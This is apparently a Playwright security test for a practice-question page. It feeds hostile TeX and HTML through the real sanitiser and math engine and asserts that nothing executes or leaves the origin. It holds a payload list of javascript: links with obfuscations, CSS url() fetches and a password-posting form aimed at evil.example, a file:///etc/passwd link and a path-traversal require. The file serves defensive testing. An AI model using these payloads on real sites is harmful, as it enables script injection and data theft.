import type { Locator, Page } from "@playwright/test";
import sharp from "sharp";
import { expect, signUpStudent, test } from "./support";

// Question texts come from the server and are written by many hands. These tests put hostile
// texts into a real practice question (the session's answer is rewritten on its way to the
// page), let the real sanitiser and the real TeX engine handle them, then click everything
// they produced.

const OUTSIDE = "https://evil.example";

/** Each TeX form a formula reaches the engine in, with the pipeline's prose around it. */
const DELIMITER_FORMS: [string, (tex: string) => string][] = [
  ["dollars", (tex) => `$${tex}$`],
  ["parentheses", (tex) => `\\(${tex}\\)`],
  ["brackets", (tex) => `\\[${tex}\\]`],
  ["double dollars", (tex) => `$$${tex}$$`],
];

/** Every TeX command that can put a URL, a class, an id, a style or an attribute into the output. */
const TEX_COMMANDS: [string, string][] = [
  ["href to script", "\\href{javascript:alert(1)}{x}"],
  ["href to script, mixed case", "\\href{JaVaScRiPt:alert(1)}{x}"],
  ["href to script after a blank", "\\href{ javascript:alert(1)}{x}"],
  ["href to script after a tab", "\\href{\tjavascript:alert(1)}{x}"],
  ["href to script with a tab inside the scheme", "\\href{java&#9;script:alert(1)}{x}"],
  ["href to script after a control character", "\\href{&#1;javascript:alert(1)}{x}"],
  ["href to script with an escaped colon", "\\href{javascript&colon;alert(1)}{x}"],
  ["href to a data page", "\\href{data:text/html,<script>alert(1)</script>}{x}"],
  ["href to a file", "\\href{file:///etc/passwd}{x}"],
  ["href to another script scheme", "\\href{vbscript:msgbox(1)}{x}"],
  ["page classes", "\\class{fixed inset-0 z-50 bg-white}{x}"],
  ["a page id", "\\cssId{tex-config}{x}"],
  ["a covering style", "\\style{position:fixed;inset:0;opacity:0;z-index:99999}{\\href{javascript:alert(1)}{x}}"],
  ["a fetching style", `\\style{background:url(${OUTSIDE}/style)}{x}`],
  ["a fetching style behind a CSS escape", `\\style{background:u\\72 l(${OUTSIDE}/escape)}{x}`],
  ["a fetching cursor", `\\style{cursor:url(${OUTSIDE}/cursor),auto}{x}`],
  ["a fetching box style", `\\bbox[background:url(${OUTSIDE}/bbox)]{x}`],
  ["a box colour with a declaration", `\\bbox[red;background-image:url(${OUTSIDE}/bbox-colour)]{x}`],
  ["a font name with a declaration", `\\unicode[Arial;background:url(${OUTSIDE}/unicode)]{x41}`],
  ["a token's link", '\\mmlToken{mi}[href="javascript:alert(1)"]{x}'],
  ["a token's style", `\\mmlToken{mi}[style="background:url(${OUTSIDE}/token)"]{x}`],
  ["a token's class and id", '\\mmlToken{mi}[class="fixed inset-0 z-50",id="tex-engine"]{x}'],
  ["a token's font name", `\\mmlToken{mi}[fontfamily="x;background:url(${OUTSIDE}/family)"]{x}`],
  ["a token's background", `\\mmlToken{mi}[background="red;background-image:url(${OUTSIDE}/bg)"]{x}`],
  ["a token's colour", `\\mmlToken{mi}[color="red;background-image:url(${OUTSIDE}/colour)"]{x}`],
  ["a colour with a declaration", `\\color{red;background-image:url(${OUTSIDE}/color)}{x}`],
  ["a colour box with a declaration", `\\colorbox{red;background-image:url(${OUTSIDE}/colorbox)}{x}`],
  ["an enclosure's attributes", `\\enclose{box}[mathbackground="red;background-image:url(${OUTSIDE}/enclose)"]{x}`],
  ["a cancel's attributes", `\\cancel[mathcolor="red;background-image:url(${OUTSIDE}/cancel)"]{x}`],
  ["a huge font size", '\\mmlToken{mi}[fontsize="400em"]{x}'],
  ["a kern far to the left", "\\kern-200em x"],
  ["a rule far wider than the page", "\\rule{200em}{1em}"],
  ["an extension outside the engine's folder", "\\require{../../../evil}"],
];

/** The same commands through macros, which the engine expands before its filters run. */
const MACRO_FORMS: [string, (tex: string, name: string) => string][] = [
  ["def", (tex, name) => `$\\def\\${name}{${tex}}\\${name}$`],
  // Not \newcommand: the pipeline reads its "\n" as an escaped line break.
  ["renewcommand", (tex, name) => `$\\renewcommand{\\${name}}{${tex}}\\${name}$`],
];

function macroName(index: number): string {
  return `hostile${String.fromCharCode(97 + Math.floor(index / 26))}${String.fromCharCode(97 + (index % 26))}`;
}

/** One paragraph per formula, with a word on each side so the pipeline merges none of them. */
function tableText(): string {
  const paragraphs: string[] = [];
  TEX_COMMANDS.forEach(([label, tex], row) => {
    for (const [form, wrap] of DELIMITER_FORMS) paragraphs.push(`${label} in ${form}: ${wrap(tex)} end.`);
    MACRO_FORMS.forEach(([form, wrap], column) => {
      paragraphs.push(`${label} through ${form}: ${wrap(tex, macroName(row * MACRO_FORMS.length + column))} end.`);
    });
  });
  return paragraphs.join("\n\n");
}

// The vectors of the reported faults, as the bank could send them in each field.
const SCRIPT_LINKS = [
  "$\\href{javascript:alert(1)}{x}$",
  "$\\href{JaVaScRiPt:alert(2)}{x}$",
  "$\\href{ javascript:alert(3)}{x}$",
  "$\\href{\tjavascript:alert(4)}{x}$",
  "\\(\\href{javascript:alert(5)}{x}\\)",
  "\\[\\href{javascript:alert(6)}{x}\\]",
  "$$\\href{javascript:alert(7)}{x}$$",
  "$\\def\\evil{\\href{javascript:alert(8)}{x}}\\evil$",
  '$\\mmlToken{mi}[href="javascript:alert(9)"]{x}$',
  "$\\style{position:fixed;inset:0;opacity:0;z-index:99999}{\\href{javascript:alert(10)}{x}}$",
];
const RESTYLING = [
  "$\\class{fixed inset-0 z-50 bg-white}{x}$",
  `$\\style{background:url(${OUTSIDE}/a)}{x}$`,
  `$\\bbox[background:url(${OUTSIDE}/b)]{x}$`,
  `$\\unicode[Arial;background:url(${OUTSIDE}/c)]{x41}$`,
  `$\\mmlToken{mi}[style="background:url(${OUTSIDE}/d)"]{x}$`,
  "$\\cssId{tex-engine}{x}$",
];
const FORM_CONTROLS =
  `<form action="${OUTSIDE}/steal" method="post"><input type="password" name="p" value="secret">` +
  `<button formaction="${OUTSIDE}/button">Send</button><textarea>t</textarea><select><option>o</option></select>` +
  `<input type="image" src="${OUTSIDE}/input"></form>` +
  // Style elements, in HTML and in a drawing, would restyle the whole page.
  "<style>body{background:#f00 !important}main,nav{visibility:hidden !important}</style>" +
  '<svg width="1" height="1"><style>*{outline:4px solid #f0f !important}</style></svg>' +
  // Markup the sanitiser keeps: an allowed style and the app's own classes must stay in the box.
  '<div style="position:fixed;inset:0;background:white;z-index:99999">cover</div>' +
  '<span class="fixed inset-0 z-50 bg-white">cover</span>';

const withWords = (items: string[]) => items.map((item, index) => `v${index} ${item} w${index}`).join(" ");

interface SessionAnswer {
  data: { question: { questionText: string; options: { key: string; text: string }[]; hint?: string | null; explanation?: string | null } };
}

/** Rewrites the question of the session's first answer into the hostile texts. */
async function serveHostileQuestion(page: Page) {
  await page.route("**/api/v1/practice/sessions/start", async (route) => {
    const response = await route.fetch();
    const body = (await response.json()) as SessionAnswer;
    const question = body.data.question;
    question.questionText = `${withWords(RESTYLING)}\n\n${tableText()}`;
    question.options = question.options.map((option, index) => ({
      ...option,
      text: index === question.options.length - 1 ? `${FORM_CONTROLS} last` : withWords(SCRIPT_LINKS.filter((_, n) => n % 3 === index)),
    }));
    question.hint = `${FORM_CONTROLS}\n\n${withWords(SCRIPT_LINKS)}`;
    question.explanation = `${withWords(RESTYLING)}\n\n${withWords(SCRIPT_LINKS)}\n\n${FORM_CONTROLS}`;
    await route.fulfill({ response, json: body });
  });
}

/** Whatever script or navigation a click sets off is recorded, and nothing leaves the origin. */
async function watchForEscapes(page: Page, origin: string) {
  const escapes: string[] = [];
  await page.addInitScript(() => {
    const record = (name: string) => (...args: unknown[]) => {
      (window as unknown as { reportEscape: (text: string) => void }).reportEscape(`${name}(${args.join(",")})`);
      return null;
    };
    for (const name of ["alert", "confirm", "prompt", "open", "print"] as const) {
      Object.defineProperty(window, name, { value: record(name), configurable: false, writable: false });
    }
  });
  await page.exposeBinding("reportEscape", (_source, text: string) => {
    escapes.push(text);
  });
  page.on("dialog", (dialog) => {
    escapes.push(`dialog ${dialog.message()}`);
    void dialog.dismiss();
  });
  page.on("popup", (popup) => escapes.push(`popup ${popup.url()}`));
  // Requests the page's policy refuses never reach the network, nor this route.
  await page.context().route(
    (url) => url.origin !== origin,
    (route) => {
      escapes.push(`request ${route.request().url()}`);
      return route.abort();
    },
  );
  return escapes;
}

function practiceScreen(page: Page): Locator {
  return page.getByRole("dialog").filter({ has: page.getByRole("button", { name: "Close practice session" }) });
}

async function expectTypeset(scope: Locator) {
  await expect.poll(async () => (await scope.innerText()).includes("$"), { message: "raw $ left on screen" }).toBe(false);
}

/** Text of the renderers that the engine did not typeset: none of it may be TeX. */
async function untypesetText(page: Page): Promise<string[]> {
  return page.locator(".question-renderer").evaluateAll((renderers) =>
    renderers.map((renderer) => {
      const copy = renderer.cloneNode(true) as Element;
      for (const maths of copy.querySelectorAll("mjx-container")) maths.remove();
      return copy.textContent ?? "";
    }),
  );
}

/**
 * Every link and form control inside the question texts, and every class, id and style of the
 * engine's output that is not the engine's own. (Classes and styles of the question's HTML are
 * allowed; the box they draw in is checked apart.)
 */
async function producedMarkup(page: Page) {
  return page.locator(".question-renderer").evaluateAll((renderers) => {
    const findings: string[] = [];
    const engineClass = /^(mjx-|MJX-|TEX-|MathJax$|CtxtMenu_)/;
    for (const renderer of renderers) {
      for (const element of renderer.querySelectorAll("*")) {
        for (const attribute of ["href", "src", "action", "formaction"]) {
          const value = element.getAttribute(attribute);
          if (value === null) continue;
          let protocol = "";
          try {
            protocol = new URL(value, location.href).protocol;
          } catch {
            protocol = "unreadable";
          }
          if (protocol !== "http:" && protocol !== "https:") findings.push(`${attribute}=${value}`);
        }
        if (/^(form|input|button|textarea|select|option)$/i.test(element.tagName)) findings.push(`control ${element.tagName}`);
        if (!element.closest("mjx-container")) continue;
        for (const name of element.classList) if (!engineClass.test(name)) findings.push(`class ${name}`);
        if (element.id && !element.id.startsWith("mjx-")) findings.push(`id ${element.id}`);
        if (/url\(|position:\s*fixed|z-index/i.test(element.getAttribute("style") ?? "")) findings.push(`style ${element.getAttribute("style")}`);
      }
    }
    return findings;
  });
}

/** Clicks every element inside the question texts, by script and with the mouse on each link and formula. */
async function clickEverything(page: Page) {
  const count = await page.locator(".question-renderer *").evaluateAll((elements) => {
    for (const element of elements) (element as HTMLElement).click?.();
    return elements.length;
  });
  expect(count).toBeGreaterThan(100);
  const targets = page.locator(".question-renderer a, .question-renderer mjx-container");
  for (const target of await targets.all()) {
    await target.scrollIntoViewIfNeeded();
    const box = await target.boundingBox();
    if (box && box.width > 0 && box.height > 0) await page.mouse.click(box.x + Math.min(box.width / 2, 5), box.y + box.height / 2);
  }
}

interface Box {
  x: number;
  y: number;
  width: number;
  height: number;
}

const renderersBoxes = (page: Page): Promise<Box[]> =>
  page.locator(".question-renderer").evaluateAll((renderers) =>
    renderers.map((renderer) => {
      const rect = renderer.getBoundingClientRect();
      return { x: rect.x, y: rect.y, width: rect.width, height: rect.height };
    }),
  );

/** Points of the viewport outside every question text whose topmost element lies inside one. */
async function pointsTakenByQuestionText(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const renderers = [...document.querySelectorAll(".question-renderer")];
    const boxes = renderers.map((renderer) => renderer.getBoundingClientRect());
    const taken: string[] = [];
    for (let x = 2; x < innerWidth; x += 24) {
      for (let y = 2; y < innerHeight; y += 24) {
        if (boxes.some((box) => x >= box.left && x <= box.right && y >= box.top && y <= box.bottom)) continue;
        const hit = document.elementFromPoint(x, y);
        if (hit && renderers.some((renderer) => renderer.contains(hit))) taken.push(`${x},${y}: ${hit.tagName}`);
      }
    }
    return taken;
  });
}

/**
 * Pixels outside the question texts that change when the texts are made transparent: content
 * that draws outside its own box (a covering layer, a shifted or huge formula) shows up here.
 */
async function pixelsDrawnOutsideTheTexts(page: Page): Promise<number> {
  await page.mouse.move(0, 0);
  const shot = async () => {
    const image = await page.screenshot({ animations: "disabled", caret: "hide" });
    return sharp(image).raw().toBuffer({ resolveWithObject: true });
  };
  const shown = await shot();
  await page.locator(".question-renderer").evaluateAll((renderers) => {
    for (const renderer of renderers) (renderer as HTMLElement).style.opacity = "0";
  });
  const hidden = await shot();
  await page.locator(".question-renderer").evaluateAll((renderers) => {
    for (const renderer of renderers) (renderer as HTMLElement).style.opacity = "";
  });
  const boxes = await renderersBoxes(page);
  const { width, height, channels } = shown.info;
  let changed = 0;
  for (let y = 0; y < height; y += 1) {
    for (let x = 0; x < width; x += 1) {
      // One pixel of slack for anti-aliasing at the box's edge.
      if (boxes.some((box) => x >= box.x - 1 && x <= box.x + box.width + 1 && y >= box.y - 1 && y <= box.y + box.height + 1)) continue;
      const at = (y * width + x) * channels;
      for (let channel = 0; channel < 3; channel += 1) {
        if (shown.data[at + channel] !== hidden.data[at + channel]) {
          changed += 1;
          break;
        }
      }
    }
  }
  return changed;
}

test("hostile question texts run no script, call nowhere and stay inside their own box", async ({ page, baseURL }) => {
  test.setTimeout(120_000);
  await page.setViewportSize({ width: 1280, height: 900 });
  const escapes = await watchForEscapes(page, new URL(baseURL!).origin);
  await serveHostileQuestion(page);
  await signUpStudent(page, "Meera Iyer", "safety");
  await page.goto("/dashboard/practice/");
  await page.getByRole("group", { name: "Subject tabs" }).getByRole("radio", { name: "Chemistry", exact: true }).click();
  await page.getByRole("button", { name: /^Structure of Atom/ }).click();
  await page.getByRole("button", { name: /Conceptual MCQs/ }).click();
  const layer = practiceScreen(page);
  await expect(page.getByRole("button", { name: "Check Answer" })).toBeVisible();

  // The hint and, after an answer is checked, the explanation join the stem and the options.
  await layer.getByRole("button", { name: "Need a Hint?" }).click();
  await expect(layer.getByText("Conceptual Hint:")).toBeVisible();
  await layer.getByRole("radiogroup", { name: "Answer options" }).getByRole("radio").first().click({ timeout: 10_000 });
  await page.getByRole("button", { name: "Check Answer" }).click();
  await expect(layer.getByText("Detailed Explanation")).toBeVisible();
  await expectTypeset(layer);

  // Everything reached the engine: no TeX is left as text, and the table's formulas are typeset.
  const stem = layer.locator(".question-renderer").filter({ hasText: "href to script in dollars" });
  await expect.poll(async () => (await untypesetText(page)).filter((text) => text.includes("\\"))).toEqual([]);
  const formulas = TEX_COMMANDS.length * (DELIMITER_FORMS.length + MACRO_FORMS.length) + RESTYLING.length;
  await expect(stem.locator("mjx-container")).toHaveCount(formulas);
  expect(await producedMarkup(page)).toEqual([]);

  const controlsBefore = await page.getByRole("button").count();
  await clickEverything(page);
  await page.getByRole("button", { name: "Close practice session" }).scrollIntoViewIfNeeded();

  expect(escapes).toEqual([]);
  expect(new URL(page.url()).pathname).toBe("/dashboard/practice/");
  await expect(page.getByRole("button", { name: "Close practice session" })).toBeVisible();
  expect(await page.getByRole("button").count()).toBe(controlsBefore);
  for (const id of ["tex-config", "tex-engine"]) await expect(page.locator(`[id="${id}"]`)).toHaveCount(1);
  expect(await pointsTakenByQuestionText(page)).toEqual([]);
  expect(await pixelsDrawnOutsideTheTexts(page)).toBe(0);
});

test("under the page's policy a script link or an outside picture that slipped through does nothing", async ({ page, baseURL, cspViolations }) => {
  const escapes = await watchForEscapes(page, new URL(baseURL!).origin);
  await page.goto("/privacy-policy/");
  await page.waitForLoadState("networkidle");
  // Put into the page behind every filter's back, as a filter's gap would, on top of everything.
  await page.evaluate((outside) => {
    const link = document.createElement("a");
    link.href = "javascript:alert('ran')";
    link.id = "slipped-link";
    link.textContent = "slipped";
    link.style.cssText = "position:fixed;top:0;left:0;z-index:2147483647;padding:1rem;background:white";
    const picture = document.createElement("img");
    picture.src = `${outside}/picture.png`;
    picture.alt = "";
    document.body.append(link, picture);
  }, OUTSIDE);
  await page.locator("#slipped-link").click();

  await expect.poll(() => cspViolations.length).toBe(2);
  expect([...cspViolations].sort()).toEqual([
    expect.stringMatching(/^img-src refused https:\/\/evil\.example\/picture\.png/),
    expect.stringMatching(/^script-src-elem refused inline on \/privacy-policy\//),
  ]);
  expect(escapes).toEqual([]);
  expect(new URL(page.url()).pathname).toBe("/privacy-policy/");
  // Both refusals were expected here; any other fails the test.
  cspViolations.length = 0;
});
